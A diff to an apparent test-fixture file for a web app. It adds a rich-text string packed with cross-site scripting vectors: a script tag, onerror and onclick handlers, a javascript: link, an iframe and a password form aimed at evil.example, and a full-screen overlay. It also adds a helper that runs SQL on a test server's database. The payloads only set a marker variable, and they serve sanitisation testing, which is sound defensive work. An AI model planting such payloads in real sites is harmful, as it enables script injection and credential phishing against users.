@@ -1,3 +1,6 @@
+import Database from 'better-sqlite3'
+import path from 'node:path'
+
 /**
  * Rich text that tries to run code. Every payload calls `__pwn(<its number>)` when it runs; the
  * test defines `__pwn` to record the number, so a payload that ran is a number in the record.
@@ -38,3 +41,24 @@ export const HOSTILE_HTML: string[] = [
   '<a href="#" onclick="__pwn(32)">点击事件</a>',
   '<img src="data:image/svg+xml,<svg xmlns=%22http://www.w3.org/2000/svg%22 onload=%22__pwn(33)%22/>">',
 ]
+
+/**
+ * One piece of rich text carrying what an operator could paste by mistake or on purpose: a script,
+ * handlers, a script link, a frame, a form and a full-screen overlay. The family tests store it in a
+ * row of their own server's database (never in the demo seed) and open it where the app shows it.
+ */
+export const HOSTILE_RICH_TEXT =
+  '<p>正文第一段。</p><script>window.__hostile = "script"</script><img src="x" onerror="window.__hostile = \'onerror\'">' +
+  '<p onclick="window.__hostile = \'onclick\'">点我也不会发生什么</p><a href="javascript:window.__hostile=\'link\'">危险链接</a>' +
+  '<iframe src="https://evil.example/"></iframe><form action="https://evil.example/"><input name="pwd"></form>' +
+  '<p style="position:fixed;inset:0">遇到可疑链接请联系官方客服。</p>'
+
+/** Runs one statement on a test server's own database file. */
+export function onServerDatabase(dataDir: string, sql: string, ...params: unknown[]): number {
+  const db = new Database(path.join(dataDir, 'lumeno.sqlite'))
+  try {
+    return Number(db.prepare(sql).run(...params).lastInsertRowid)
+  } finally {
+    db.close()
+  }
+}
